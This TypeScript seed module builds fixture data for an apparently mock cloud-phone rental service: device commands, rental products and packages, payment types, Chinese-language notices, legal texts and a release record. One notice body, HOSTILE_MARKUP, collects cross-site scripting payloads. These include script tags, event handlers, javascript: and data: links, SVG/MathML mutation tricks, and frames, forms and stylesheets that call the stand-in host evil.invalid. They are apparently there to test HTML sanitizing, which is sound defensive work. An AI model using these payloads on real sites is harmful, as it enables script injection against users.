/*
 * Builds the content that belongs to no account: commands, products, payment types, notices, legal
 * texts and the release on offer. seedWorld calls each builder once per world, and seedOrders
 * calls seedProducts again to take names and prices from it. The builders return new arrays and
 * objects on each call, so an edit to a product or notice in one world does not reach the next one
 * seeded in the same process. Only seedNotices needs the seeding time, to turn a draft's position
 * into a publishing date. Ids are written by hand and used as plain numbers elsewhere, so treat
 * them as fixed.
 */
import type { Command, Notice, PayType, Product, Release } from './types.ts'
import { DAY_MS, HOUR_MS } from './format.ts'

// The service's shared content: the same for every account and every seed.

export function seedCommands(): Command[] {
  // Devices refer to these ids in commandIds: a newly opened device gets [1, 2, 3] and the seeded
  // drafts use 1 to 5. Removing or renumbering an entry would leave those lists pointing at
  // nothing.
  return [
    { id: 1, name: '重新启动' },
    { id: 2, name: '恢复出厂设置' },
    { id: 3, name: '一键新机' },
    { id: 4, name: '开启ROOT' },
    { id: 5, name: '关闭ROOT' },
  ]
}

/**
 * Product IDs carry meaning elsewhere. openDevice sets isMyt for product 3 alone, and seeded
 * device names pick their region from a list of three at position productId - 1, so a fourth
 * product would fall back to 'HZ' there.
 */
export function seedProducts(): Product[] {
  // A package's time is its length in days and its price is for one unit. settleOrder looks the
  // package up by ID within its product: buying package 13 gives each new device 30 days, and
  // renewing with buyNums 2 adds 60. A package that is not found counts as 0 days.
  return [
    {
      ID: 1, entryId: 101, name: '标准版云手机', description: '4核8G · 64G存储，日常挂机与办公',
      image: 'api/media/product-1.svg',
      packages: [
        { ID: 11, name: '体验天卡', time: 1, price: 1.99, tag: '新人特惠' },
        { ID: 12, name: '周卡', time: 7, price: 9.9, tag: '' },
        { ID: 13, name: '月卡', time: 30, price: 29.9, tag: '热销' },
        { ID: 14, name: '季卡', time: 90, price: 79.5, tag: '' },
      ],
    },
    {
      ID: 2, entryId: 102, name: '高配版云手机', description: '8核12G · 128G存储，多开游戏不卡顿',
      image: 'api/media/product-2.svg',
      packages: [
        { ID: 21, name: '周卡', time: 7, price: 19.9, tag: '' },
        { ID: 22, name: '月卡', time: 30, price: 55.5, tag: '推荐' },
        { ID: 23, name: '年卡', time: 365, price: 499, tag: '省30%' },
      ],
    },
    {
      ID: 3, entryId: 103, name: '海外版云手机', description: '海外节点，支持VPC代理配置',
      image: 'api/media/product-3.svg',
      packages: [
        { ID: 31, name: '月卡', time: 30, price: 69.99, tag: '' },
        { ID: 32, name: '季卡', time: 90, price: 188, tag: '限时' },
      ],
    },
  ]
}

export function seedPayTypes(): PayType[] {
  // An order stores the value, not the name, as its payType. The seeded orders in seed.ts spell
  // out the same three strings, so change both places together.
  return [
    { name: '扫码支付', value: 'uipay_aggregate' },
    { name: '微信支付', value: 'wechat' },
    { name: '支付宝', value: 'alipay' },
  ]
}

export function seedLabels(): string[] {
  // The first three notices are labelled 轮播, which is not in this list; the other drafts use one
  // of these three.
  return ['活动', '系统', '维护']
}

export function seedBroadcasts(): string[] {
  return [
    '新用户首月立减10元，卡密激活即享',
    '本周六 02:00-04:00 华东节点例行维护，期间可能短暂断线',
    '高配版云手机年卡限时优惠中',
  ]
}

/**
 * Holds just what differs between notices; seedNotices fills in the ID, the author, the date and
 * the defaults.
 */
interface NoticeDraft {
  title: string
  label: string
  /**
   * Three cases stay distinct: a path is kept, null is kept as null, and leaving the field out
   * gives an empty string.
   */
  image?: string | null
  body: string
  /**
   * Left out means 1. The unpublished draft sets 0, which survives because the default is applied
   * with ?? and not with ||.
   */
  status?: number
}

/** Pictures uploaded to the service, addressed under the API as the service's editor writes them. */
const ROOM_PHOTOS =
  '<p>华东新机房已投入使用，以下为现场照片。</p>' +
  '<p><img src="/api/uploads/file/room-1.svg" alt="机柜"></p>' +
  '<p>全新机柜，单机柜 40 台云手机。</p>' +
  '<p><img src="/api/uploads/file/room-2.svg" alt="监控中心"></p>' +
  '<p>7×24 小时值守，详见<a href="https://status.velmo.invalid/">状态页</a>。</p>'

/**
 * A notice whose HTML tries everything a hostile editor might: scripts, handlers, script
 * addresses, SVG and MathML, frames, forms, style sheets and markup that re-forms once parsed.
 * Each would alert, or call out to a foreign address, if it ever ran.
 */
const HOSTILE_MARKUP = [
  '<p>公告支持<strong>加粗</strong>、<em>斜体</em>、列表与图片：</p>',
  '<ul><li>第一项</li><li>第二项</li></ul>',
  '<p><img src="/api/uploads/file/room-1.svg" alt="配图"></p>',
  '<script>alert("script")</script>',
  '<img src="x" onerror="alert(\'onerror\')">',
  '<p onclick="alert(\'onclick\')" onmouseover="fetch(\'http://evil.invalid/hover\')">不会执行的事件</p>',
  '<a href="javascript:alert(\'href\')">脚本链接</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">数据链接</a>',
  '<svg><script>alert("svg")</script><image href="http://evil.invalid/svg.png"/></svg>',
  '<svg onload="alert(\'svg onload\')"><animate onbegin="alert(\'animate\')" attributeName="x" dur="1s"/></svg>',
  '<math><mtext><table><mglyph><style><img src="x" onerror="alert(\'mathml\')"></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=alert(\'noscript\')>"></p></noscript>',
  '<form action="http://evil.invalid/form"><input name="q" autofocus onfocus="alert(\'focus\')"><button>提交</button></form>',
  '<iframe src="http://evil.invalid/frame" srcdoc="<script>alert(\'srcdoc\')</script>"></iframe>',
  '<object data="http://evil.invalid/object"></object><embed src="http://evil.invalid/embed">',
  '<div style="background:url(http://evil.invalid/style.png);width:expression(alert(\'css\'))">样式</div>',
  '<style>@import url("http://evil.invalid/import.css"); body { background: url(http://evil.invalid/body.png) }</style>',
  '<link rel="stylesheet" href="http://evil.invalid/link.css"><meta http-equiv="refresh" content="0;url=http://evil.invalid/refresh">',
  '<base href="http://evil.invalid/">',
  '<details open ontoggle="alert(\'toggle\')"><summary>展开</summary>内容</details>',
].join('')

/**
 * Position decides both ID and age, so add new notices at the end: inserting one in the middle
 * renumbers the rest. As it stands, the unpublished draft is ID 16, the one with uploaded pictures
 * 17 and the hostile markup 18.
 */
const NOTICE_DRAFTS: NoticeDraft[] = [
  { title: '春季大促：月卡低至 29.9 元', label: '轮播', image: 'api/media/banner-1.svg', body: '<p>活动期间购买标准版月卡立享优惠。</p>' },
  { title: '高配版全新上线', label: '轮播', image: 'api/media/banner-2.svg', body: '<p>8核12G，多开无压力。</p>' },
  { title: '邀请好友送时长', label: '轮播', image: 'api/media/banner-3.svg', body: '<p>每成功邀请一位好友，双方各得 1 天时长。</p>' },
  { title: '卡密激活功能上线', label: '活动', image: 'api/media/notice-1.svg', body: '<p>现在可以在<strong>我的 → 激活码</strong>中兑换卡密。</p><ul><li>新开设备</li><li>续费设备</li></ul>' },
  { title: '版本 1.1.0 更新说明', label: '系统', body: '<h3>新功能</h3><p>新增文件中心与批量推送。</p><p>修复若干已知问题。</p>' },
  { title: '华东节点维护通知', label: '维护', image: 'api/media/notice-2.svg', body: '<p>维护时间：周六 02:00-04:00。</p><p>维护期间设备可能短暂离线，<em>数据不受影响</em>。</p>' },
  { title: '五一活动预告', label: '活动', body: '<p>五一期间全场套餐 8 折。</p>' },
  { title: '关于账号安全的提醒', label: '系统', body: '<p>请勿向他人透露验证码与密码。</p>' },
  { title: '海外节点扩容完成', label: '维护', image: 'api/media/notice-3.svg', body: '<p>海外版云手机库存充足，欢迎选购。</p>' },
  { title: '设备转移功能说明', label: '系统', body: '<p>设备可转移给其他账号，转移时可选择是否恢复出厂设置。</p>' },
  { title: '周末签到领时长', label: '活动', image: 'api/media/notice-4.svg', body: '<p>连续签到 3 天送 6 小时时长。</p>' },
  { title: '华南节点网络优化', label: '维护', body: '<p>优化后平均延迟降低 20%。</p>' },
  { title: '实名认证指引', label: '系统', body: '<p>根据相关规定，请在<strong>我的 → 实名认证</strong>中完成认证。</p>' },
  { title: '618 预热活动', label: '活动', body: '<p>敬请期待。</p>' },
  { title: '旧版客户端停止维护', label: '系统', body: '<p>1.0.x 版本将于下月停止维护，请及时更新。</p>' },
  { title: '草稿：尚未发布的活动', label: '活动', body: '<p>不应出现在列表中。</p>', status: 0 },
  { title: '新机房实拍', label: '活动', image: 'uploads/file/room-cover.svg', body: ROOM_PHOTOS },
  { title: '富文本显示说明', label: '系统', image: null, body: HOSTILE_MARKUP },
]

/** Newest first by ID order: notice n was published n × 7 hours before the seed time. */
export function seedNotices(now: number): Notice[] {
  // The age is 7 hours per position plus 0, 1 or 2 days in turn. Index 0 is 7 hours old, index 1
  // is 14 + 24 = 38, index 2 is 21 + 48 = 69, and index 3 drops back to 28. Sorting by createdAt
  // therefore gives a different order from sorting by ID.
  return NOTICE_DRAFTS.map((draft, index) => ({
    ID: index + 1,
    title: draft.title,
    content: draft.body,
    image: draft.image === undefined ? '' : draft.image,
    createdAt: now - (index + 1) * 7 * HOUR_MS - (index % 3) * DAY_MS,
    label: draft.label,
    author: '运营团队',
    status: draft.status ?? 1,
  }))
}

export function seedAgreements(): Record<string, string> {
  return {
    privacy_policy: '<h2>隐私协议</h2><p>Velmo云手机重视您的隐私。我们仅在提供服务所必需的范围内收集您的手机号与设备使用信息。</p><p>我们不会向第三方出售您的个人信息。</p>',
    user_agreement: '<h2>用户协议</h2><p>欢迎使用Velmo云手机。使用本服务即表示您同意遵守本协议。</p><ol><li>不得利用云手机从事违法活动；</li><li>租用期满后设备数据将被清除。</li></ol>',
    disclaimer: '<h2>免责声明</h2><p>因不可抗力或第三方原因造成的服务中断，本平台不承担责任。</p><p>请妥善保管账号与密码。</p>',
  }
}

/** The version the app ships with: nothing newer to offer until a test publishes one. */
export function seedRelease(): Release {
  // The version also decides the package bytes, because packageBytes derives them from this
  // string. The release tests expect '1.1.0' here and ask as an app of that same version, so
  // raising it means changing their default too.
  return {
    version: '1.1.0',
    versionName: 'Velmo云手机 1.1.0',
    updateContent: '<p>当前已是最新版本。</p>',
    forcedUpdate: false,
    downloadPath: '',
  }
}
